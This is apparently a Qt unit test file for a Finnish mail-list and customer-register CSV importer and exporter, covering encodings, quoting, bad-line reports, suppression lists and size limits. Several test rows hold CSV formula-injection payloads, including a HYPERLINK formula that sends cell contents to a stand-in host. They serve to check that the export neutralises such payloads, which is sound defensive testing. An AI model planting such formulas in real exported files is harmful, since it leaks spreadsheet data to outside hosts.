// Address lists to and from spreadsheet files, and the register export, on both engines.
#include "components/cp1252.h"
#include "components/wdef.h"
#include "db/bulkinsert.h"
#include "db/transaction.h"
#include "mail/csv.h"
#include "mail/suppression.h"
#include "testdb.h"

#include <QBuffer>
#include <QFile>
#include <QTemporaryDir>
#include <QTest>

#include <memory>

using namespace Qt::StringLiterals;

// Each test function gets a fresh test database from init and loses it in cleanup, so a list saved
// in one test is never seen by another.
class TestListCsv : public QObject
{
    Q_OBJECT

private slots:
    void init();
    void cleanup();
    void roundTripKeepsEveryCharacter();
    void writtenRecordReadsBack_data();
    void writtenRecordReadsBack();
    void readsWhatSpreadsheetsWrite_data();
    void readsWhatSpreadsheetsWrite();
    void reportsBadLinesByNumberAndReason();
    void suppressedAddressesAreBadLines_data();
    void suppressedAddressesAreBadLines();
    void refusedAddress_data();
    void refusedAddress();
    void unreadableFiles_data();
    void unreadableFiles();
    void exportsTheRegister();
    void formulaCellsRoundTrip_data();
    void formulaCellsRoundTrip();
    void apostropheFromASpreadsheet_data();
    void apostropheFromASpreadsheet();
    void importSizeLimit_data();
    void importSizeLimit();

private:
    // Reads a stored list back in the order mailstore returns it, capped at 1000 rows, far above
    // any list these tests build.
    QList<MailListMember> members(const QString& list) const
    {
        return mailstore::listMembers(m_db->engine(), list, 1000);
    }
    // Recreated for every test function by init and dropped by cleanup.
    std::unique_ptr<TestDb> m_db;
};

void TestListCsv::init()
{
    m_db = std::make_unique<TestDb>();
    TAVOLIN_OPEN_TEST_DB(*m_db);
}

void TestListCsv::cleanup()
{
    m_db.reset();
}

// Five members with letters outside ASCII, a double quote, a semicolon, a CR LF inside a name and
// an empty name are exported, imported into a second list, and compared field by field.
void TestListCsv::roundTripKeepsEveryCharacter()
{
    TDbEng* db = m_db->engine();
    const QList<MailListMember> in = {
        {u"Åke Öhman"_s, u"ake@x.fi"_s},   {u"Pää \"Pomo\" Ärrälä"_s, u"paa@x.fi"_s},
        {u"Virta; Oy"_s, u"virta@x.fi"_s}, {u"Rivi\r\nKaksi"_s, u"rivi@x.fi"_s},
        {QString(), u"tyhja@x.fi"_s},
    };
    mailstore::saveList(db, u"Lähtö"_s, in);
    QBuffer file;
    file.open(QIODevice::WriteOnly);
    // exportList answers how many members it wrote, one per stored row.
    QCOMPARE(listcsv::exportList(db, u"Lähtö"_s, &file), 5);
    const QByteArray bytes = file.data();
    // The export must begin with the UTF-8 byte-order mark.
    QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
    // A field holding a double quote is quoted as a whole and each inner quote is doubled.
    QVERIFY(bytes.contains("\"Pää \"\"Pomo\"\" Ärrälä\""_ba));
    // A semicolon inside a field forces quotes, so reading does not split the field at the
    // separator.
    QVERIFY(bytes.contains("\"Virta; Oy\""_ba));

    // read only parses and checks against the target list; nothing is stored until store is
    // called.
    const listcsv::Import im = listcsv::read(db, u"Paluu"_s, bytes, false);
    QVERIFY2(im.error.isEmpty(), qPrintable(im.error));
    QVERIFY2(im.bad.isEmpty(), qPrintable(listcsv::report(im.bad).join(u'\n')));
    // false: the members are appended rather than replacing the list's rows.
    listcsv::store(db, u"Paluu"_s, im.members, false);
    const QList<MailListMember> back = members(u"Paluu"_s);
    const QList<MailListMember> sent = members(u"Lähtö"_s);
    QCOMPARE(back.size(), 5);
    // Both lists are read back through members, so index i names the same member only if every
    // address and name survived the trip unchanged.
    for (int i = 0; i < back.size(); ++i) {
        QCOMPARE(back.at(i).address, sent.at(i).address);
        QCOMPARE(back.at(i).name, sent.at(i).name);
    }
}

// Each row is one record that csv::line must write so that csv::parse gives back exactly the same
// fields.
void TestListCsv::writtenRecordReadsBack_data()
{
    QTest::addColumn<QStringList>("fields");
    QTest::newRow("plain") << QStringList{u"a@x.fi"_s, u"Aino"_s};
    // Both separators, a quote, and all three line-break forms (CR LF, lone CR, lone LF) inside a
    // single field.
    QTest::newRow("separators, quotes and line breaks")
        << QStringList{u"a;b,c"_s, u"\"Pomo\""_s, u"Rivi\r\nKaksi\rKolme\nNeljä"_s};
    // Blanks at either end of a field must not be trimmed.
    QTest::newRow("blanks at the ends") << QStringList{u" a "_s, u"b "_s};
    QTest::newRow("quote inside an unquoted field") << QStringList{u"a\"b"_s, u"x"_s};
    QTest::newRow("empty fields") << QStringList{QString(), QString()};
    // A record of one empty field must come back as one field, not as an empty line dropped or a
    // record of zero fields.
    QTest::newRow("one empty field") << QStringList{QString()};
    // decode must strip only the mark that csv::bom() puts in front, and keep a U+FEFF that starts
    // a field.
    QTest::newRow("zero-width no-break space first") << QStringList{u"\uFEFFa@x.fi"_s, u"\uFEFF"_s};
}

void TestListCsv::writtenRecordReadsBack()
{
    QFETCH(QStringList, fields);
    QList<csv::Record> records;
    QString error;
    // A second record follows the one under test, so a badly written quote or line end would spill
    // into it and change the count or the fields.
    QVERIFY2(csv::parse(csv::decode(csv::bom() + csv::line(fields) + csv::line({u"next"_s})),
                        &records, &error),
             qPrintable(error));
    QCOMPARE(records.size(), 2);
    QCOMPARE(records.first().fields, fields);
    QCOMPARE(records.last().fields, QStringList{u"next"_s});
}

// Bytes as spreadsheet programs save them: each row differs in encoding, separator, header
// spelling or column order, yet holds the same single member.
void TestListCsv::readsWhatSpreadsheetsWrite_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::newRow("UTF-8 with BOM, semicolons")
        << "\xEF\xBB\xBFS\xC3\xA4hk\xC3\xB6posti;Nimi\r\nake@x.fi;\xC3\x85ke \xC3\x96hman\r\n"_ba;
    QTest::newRow("UTF-8 without BOM, header in capitals")
        << "S\xC3\x84HK\xC3\x96POSTI;NIMI\nake@x.fi;\xC3\x85ke \xC3\x96hman\n"_ba;
    // The same text as Windows-1252 bytes: read must decode it to the same letters as the UTF-8
    // rows.
    QTest::newRow("Windows-1252") << cp1252::encode(u"Sähköposti;Nimi\r\nake@x.fi;Åke Öhman\r\n"_s);
    // Columns are found by header name, so a swapped order still puts the address and the name in
    // the right fields.
    QTest::newRow("commas, English headers, columns swapped")
        << "Name,Email\r\n\"\xC3\x85ke \xC3\x96hman\",ake@x.fi\r\n"_ba;
    // A blank line between the header and the data is skipped, and a last line without CR LF is
    // still read.
    QTest::newRow("no line end at the end, empty lines")
        << "email;name\r\n\r\nake@x.fi;\xC3\x85ke \xC3\x96hman"_ba;
}

void TestListCsv::readsWhatSpreadsheetsWrite()
{
    QFETCH(QByteArray, bytes);
    const listcsv::Import im = listcsv::read(m_db->engine(), u"L"_s, bytes, false);
    QVERIFY2(im.error.isEmpty(), qPrintable(im.error));
    QVERIFY(im.bad.isEmpty());
    QCOMPARE(im.members.size(), 1);
    QCOMPARE(im.members.first().address, u"ake@x.fi"_s);
    QCOMPARE(im.members.first().name, u"Åke Öhman"_s);
}

// Bad lines are reported with their file line number and a reason, the good ones are kept, and
// nothing reaches the list before store.
void TestListCsv::reportsBadLinesByNumberAndReason()
{
    TDbEng* db = m_db->engine();
    mailstore::saveList(db, u"Jäsenet"_s, {{u"Vanha"_s, u"vanha@x.fi"_s}});
    const QByteArray bytes = "Sähköposti;Nimi\r\n"
                             "uusi@x.fi;Uusi\r\n"
                             "ilman-at.fi;Ei at\r\n"
                             "\"monella\r\nrivillä\";x\r\n" // lines 4-5
                             "UUSI@x.fi;Toinen kerta\r\n"
                             "VANHA@x.fi;Jo listalla\r\n"
                             "hyva@x.fi;Hyvä\r\n"_ba;
    const listcsv::Import im = listcsv::read(db, u"Jäsenet"_s, bytes, false);
    QVERIFY(im.error.isEmpty());
    QCOMPARE(listcsv::report(im.bad),
             (QStringList{
                 u"line 3: ilman-at.fi: it holds no address"_s,
                 u"line 4: monella\\x0d\\x0arivillä: it holds a line break"_s,
                 u"line 6: UUSI@x.fi: repeated (first on line 2)"_s,
                 u"line 7: VANHA@x.fi: already in the list"_s,
             }));
    QCOMPARE(im.members.size(), 2);
    // "Nothing": the list stays as it was.
    QCOMPARE(members(u"Jäsenet"_s).size(), 1);
    // "The rest": appended.
    listcsv::store(db, u"Jäsenet"_s, im.members, false);
    QCOMPARE(members(u"Jäsenet"_s).size(), 3);
    // Replacing: addresses of the old list are not repeats.
    const listcsv::Import again = listcsv::read(db, u"Jäsenet"_s, "email\nvanha@x.fi\n"_ba, true);
    QVERIFY(again.bad.isEmpty());
    listcsv::store(db, u"Jäsenet"_s, again.members, true);
    QCOMPARE(members(u"Jäsenet"_s).size(), 1);
}

void TestListCsv::suppressedAddressesAreBadLines_data()
{
    // The reason stored with the suppression entry must appear in the bad line's text.
    QTest::addColumn<QString>("reason");
    QTest::newRow("opt-out") << u"optout"_s;
    QTest::newRow("bounce") << u"bounce"_s;
    QTest::newRow("hand-entered") << u"manual"_s;
}

// An import leaves out what the suppression list holds, letter case aside, as a bad line with
// its line and reason, among the others in file order.
void TestListCsv::suppressedAddressesAreBadLines()
{
    QFETCH(QString, reason);
    TDbEng* db = m_db->engine();
    // Stored in mixed case; the file below holds the same address in another case.
    QVERIFY(
        suppression::add(*db, u"Estetty@X.fi"_s, reason, u"testi"_s, QDateTime::currentDateTime()));
    const QByteArray bytes = "Sähköposti;Nimi\r\n"
                             "eka@x.fi;Eka\r\n"
                             "ESTETTY@x.FI;Estetty\r\n"
                             "ilman-at.fi;Ei at\r\n"
                             "toka@x.fi;Toka\r\n"_ba;
    // No list named Jäsenet is stored in this test, so only the address check and the suppression
    // list can refuse a line.
    const listcsv::Import im = listcsv::read(db, u"Jäsenet"_s, bytes, true);
    QVERIFY(im.error.isEmpty());
    // The suppression line and the line without an address come in file order, the stored reason
    // in parentheses.
    QCOMPARE(listcsv::report(im.bad),
             (QStringList{
                 u"line 3: ESTETTY@x.FI: on the suppression list (%1)"_s.arg(reason),
                 u"line 4: ilman-at.fi: it holds no address"_s,
             }));
    QStringList kept;
    for (const MailListMember& m : im.members)
        kept << m.address;
    QCOMPARE(kept, (QStringList{u"eka@x.fi"_s, u"toka@x.fi"_s}));
}

void TestListCsv::refusedAddress_data()
{
    // The cell is written through csv::line, so its quoting is always right and only the address
    // check can refuse it.
    QTest::addColumn<QString>("cell");
    QTest::addColumn<QString>("reason");
    QTest::newRow("angle brackets around a blank")
        << u"<a b@x.fi>"_s << u"it holds a blank or starts with a quote"_s;
    QTest::newRow("quoted local part")
        << u"Nimi <'a'@x.fi>"_s << u"it holds a blank or starts with a quote"_s;
    QTest::newRow("bracket inside") << u"<a<b@x.fi>"_s << u"it holds \"<\" or \">\""_s;
}

// A bad address is a bad line with its reason; a member is only an address that reads back
// as itself when the list is sent.
void TestListCsv::refusedAddress()
{
    QFETCH(QString, cell);
    QFETCH(QString, reason);
    const QByteArray bytes = csv::line({u"email"_s}) + csv::line({cell}) + "ok@x.fi\r\n";
    const listcsv::Import im = listcsv::read(m_db->engine(), u"L"_s, bytes, false);
    QVERIFY2(im.error.isEmpty(), qPrintable(im.error));
    QCOMPARE(im.members.size(), 1);
    QCOMPARE(im.members.first().address, u"ok@x.fi"_s);
    QCOMPARE(im.bad.size(), 1);
    QCOMPARE(im.bad.first().line, 2);
    QCOMPARE(im.bad.first().reason, reason);
}

// Each row is a file that read must refuse as a whole, with an error that names the fault.
void TestListCsv::unreadableFiles_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("error");
    QTest::newRow("empty") << QByteArray() << u"empty"_s;
    QTest::newRow("no header") << "a@x.fi;A\r\n"_ba << u"line 1: the header"_s;
    QTest::newRow("quote left open") << "email;name\r\nb@x.fi;\"B\r\nc@x.fi;C\r\n"_ba
                                     << u"line 2: a quoted field is not closed"_s;
    QTest::newRow("byte-order mark, then not UTF-8")
        << "\xEF\xBB\xBF"
           "email;name\r\na@x.fi;\xC3\xA4\r\nb@x.fi;B\xE4r\r\n"_ba
        << u"line 3: the file starts with a UTF-8 byte-order mark but is not valid UTF-8"_s;
}

void TestListCsv::unreadableFiles()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QString, error);
    const listcsv::Import im = listcsv::read(m_db->engine(), u"L"_s, bytes, false);
    QVERIFY2(im.error.startsWith(error) || im.error.contains(error), qPrintable(im.error));
    // A refused file gives no members at all, not a partial import.
    QVERIFY(im.members.isEmpty());
}

// Two customers are written to ASIAKAS in one transaction, then exported; the fields are read back
// by header name.
void TestListCsv::exportsTheRegister()
{
    TDbEng& db = *m_db->engine();
    {
        TDbTransaction tx(db);
        TBulkInsert cust(db, u"ASIAKAS"_s);
        // Nineteen values per row, matching the 19 header fields the export must write.
        cust.Add({PadAsNo(u"12"_s), u"A"_s, u"Äijä; \"Oy\""_s, u"00100"_s, u"Helsinki"_s, QString(),
                  QString(), QString(), QString(), PadAsNo(QString()), QString(), QString(),
                  QDate(1980, 1, 31), QVariant(), QString(), u"a@x.fi"_s, 10.5, QVariant(), 2});
        // The second customer has a formula-like name, a phone number starting with + in the city
        // column, and a negative amount.
        cust.Add({PadAsNo(u"13"_s), u"A"_s, u"=HYPERLINK(\"http://x.test/?\"&A1)"_s, u"00100"_s,
                  u"+358 40 123 4567"_s, QString(), QString(), QString(), QString(),
                  PadAsNo(QString()), QString(), QString(), QVariant(), QVariant(), QString(),
                  u"b@x.fi"_s, -2.5, QVariant(), 2});
        cust.Flush();
        tx.Commit();
    }
    QBuffer file;
    file.open(QIODevice::WriteOnly);
    // exportCustomers answers the number of customer rows written.
    QCOMPARE(listcsv::exportCustomers(&db, &file), 2);
    QList<csv::Record> rows;
    QString error;
    QVERIFY(csv::parse(csv::decode(file.data()), &rows, &error));
    // The header plus one row per customer.
    QCOMPARE(rows.size(), 3);
    const QStringList& h = rows.at(0).fields;
    QCOMPARE(h.size(), 19);
    QCOMPARE(h.first(), u"AsNo"_s);
    QCOMPARE(h.last(), u"SaakoMarkkinoida"_s);
    const QStringList& r = rows.at(1).fields;
    // AsNo was stored through PadAsNo("12") and must read back as plain 12.
    QCOMPARE(r.at(h.indexOf(u"AsNo"_s)), u"12"_s);
    QCOMPARE(r.at(h.indexOf(u"AsNimi"_s)), u"Äijä; \"Oy\""_s);
    // Dates go out as year-month-day, and decimals with a comma: 10.5 becomes 10,5.
    QCOMPARE(r.at(h.indexOf(u"SyntymaAika"_s)), u"1980-01-31"_s);
    QCOMPARE(r.at(h.indexOf(u"Laskutettu"_s)), u"10,5"_s);
    QCOMPARE(r.at(h.indexOf(u"SaakoMarkkinoida"_s)), u"2"_s);
    // A column left null goes out as an empty field.
    QCOMPARE(r.at(h.indexOf(u"AikaLeima"_s)), QString());
    // A text a spreadsheet would run goes out behind an apostrophe; a phone number and a
    // negative number as they are.
    const QStringList& f = rows.at(2).fields;
    QCOMPARE(f.at(h.indexOf(u"AsNimi"_s)), u"'=HYPERLINK(\"http://x.test/?\"&A1)"_s);
    QCOMPARE(f.at(h.indexOf(u"PostiToimiPaikka"_s)), u"+358 40 123 4567"_s);
    QCOMPARE(f.at(h.indexOf(u"Laskutettu"_s)), u"-2,5"_s);
}

// name is what is stored; written is the name field the export must hold for it.
void TestListCsv::formulaCellsRoundTrip_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("written");
    QTest::newRow("formula") << u"=HYPERLINK(\"http://x.test/?\"&A1)"_s
                             << u"'=HYPERLINK(\"http://x.test/?\"&A1)"_s;
    // A leading +, -, @, tab or carriage return gets an apostrophe in front, just as = does.
    QTest::newRow("plus") << u"+A1+B1"_s << u"'+A1+B1"_s;
    QTest::newRow("minus") << u"-1+cmd"_s << u"'-1+cmd"_s;
    QTest::newRow("at sign") << u"@SUM(A1)"_s << u"'@SUM(A1)"_s;
    QTest::newRow("tab") << u"\t=1"_s << u"'\t=1"_s;
    QTest::newRow("carriage return") << u"\r=1"_s << u"'\r=1"_s;
    // These two start with + and - yet must go out unchanged.
    QTest::newRow("phone number") << u"+358 40 123 4567"_s << u"+358 40 123 4567"_s;
    QTest::newRow("phone number with brackets") << u"-(09) 123"_s << u"-(09) 123"_s;
    // An apostrophe before a letter stays as typed. An apostrophe before a formula character,
    // however many there are, gets one more, so reading can strip exactly one: '=1+1 becomes
    // ''=1+1 and reads back as '=1+1.
    QTest::newRow("apostrophe, then a letter") << u"'Ohara"_s << u"'Ohara"_s;
    QTest::newRow("apostrophe, then a formula") << u"'=1+1"_s << u"''=1+1"_s;
    QTest::newRow("two apostrophes, then a formula") << u"''-x"_s << u"'''-x"_s;
    // Only the first character decides; a formula character later in the text is left alone.
    QTest::newRow("formula character later") << u"Oy =A1"_s << u"Oy =A1"_s;
}

// Exported cells a spreadsheet would run carry an apostrophe; importing the file gives back
// exactly what was exported, a name that itself starts with an apostrophe included.
void TestListCsv::formulaCellsRoundTrip()
{
    QFETCH(QString, name);
    QFETCH(QString, written);
    TDbEng* db = m_db->engine();
    mailstore::saveList(db, u"Ulos"_s, {{name, u"a@x.fi"_s}});
    QBuffer file;
    file.open(QIODevice::WriteOnly);
    QCOMPARE(listcsv::exportList(db, u"Ulos"_s, &file), 1);
    QList<csv::Record> rows;
    QString error;
    QVERIFY(csv::parse(csv::decode(file.data()), &rows, &error));
    QCOMPARE(rows.size(), 2);
    // Field 1 of the data row is the name column.
    QCOMPARE(rows.at(1).fields.value(1), written);

    // The exported bytes are read back as they are, mark included, and the name must match what
    // was stored: the import removes exactly the apostrophe the export added.
    const listcsv::Import im = listcsv::read(db, u"Takaisin"_s, file.data(), false);
    QVERIFY2(im.error.isEmpty(), qPrintable(im.error));
    QCOMPARE(im.members.size(), 1);
    QCOMPARE(im.members.first().name, name);
}

void TestListCsv::apostropheFromASpreadsheet_data()
{
    QTest::addColumn<QByteArray>("cell");
    QTest::addColumn<QString>("name");
    // A cell typed in a spreadsheet: the apostrophe is dropped only before a character that would
    // have made the export add one, so '=A1 reads as =A1 while the other two keep theirs.
    QTest::newRow("before a formula character") << "'=A1"_ba << u"=A1"_s;
    QTest::newRow("before a letter") << "'Ohara"_ba << u"'Ohara"_s;
    QTest::newRow("before a digit") << "'0401234567"_ba << u"'0401234567"_s;
}

// An apostrophe goes only where an export would have put it.
void TestListCsv::apostropheFromASpreadsheet()
{
    QFETCH(QByteArray, cell);
    QFETCH(QString, name);
    const listcsv::Import im =
        listcsv::read(m_db->engine(), u"L"_s, "email;name\r\na@x.fi;"_ba + cell + "\r\n", false);
    QVERIFY2(im.error.isEmpty(), qPrintable(im.error));
    QCOMPARE(im.members.size(), 1);
    QCOMPARE(im.members.first().name, name);
}

void TestListCsv::importSizeLimit_data()
{
    QTest::addColumn<qint64>("size");
    QTest::addColumn<bool>("read");
    // A file of exactly MaxImportBytes is still read; one more byte is refused.
    QTest::newRow("at the limit") << listcsv::MaxImportBytes << true;
    QTest::newRow("one byte over") << listcsv::MaxImportBytes + 1 << false;
}

void TestListCsv::importSizeLimit()
{
    QFETCH(qint64, size);
    QFETCH(bool, read);
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString path = dir.filePath(u"iso.csv"_s);
    {
        QFile f(path);
        QVERIFY(f.open(QIODevice::WriteOnly));
        QVERIFY(f.write("email;name\r\n") > 0);
        // resize pads the file with zero bytes up to the size under test.
        QVERIFY(f.resize(size)); // the rest reads as zero bytes
    }
    QByteArray bytes;
    QString error;
    const listcsv::FileRead result = listcsv::readFile(path, &bytes, &error);
    QCOMPARE(result, read ? listcsv::FileRead::Ok : listcsv::FileRead::TooLarge);
    // A refused file leaves bytes empty; an accepted one yields the whole file.
    QCOMPARE(bytes.size(), read ? size : 0);
}

QTEST_GUILESS_MAIN(TestListCsv)
#include "tst_listcsv.moc"
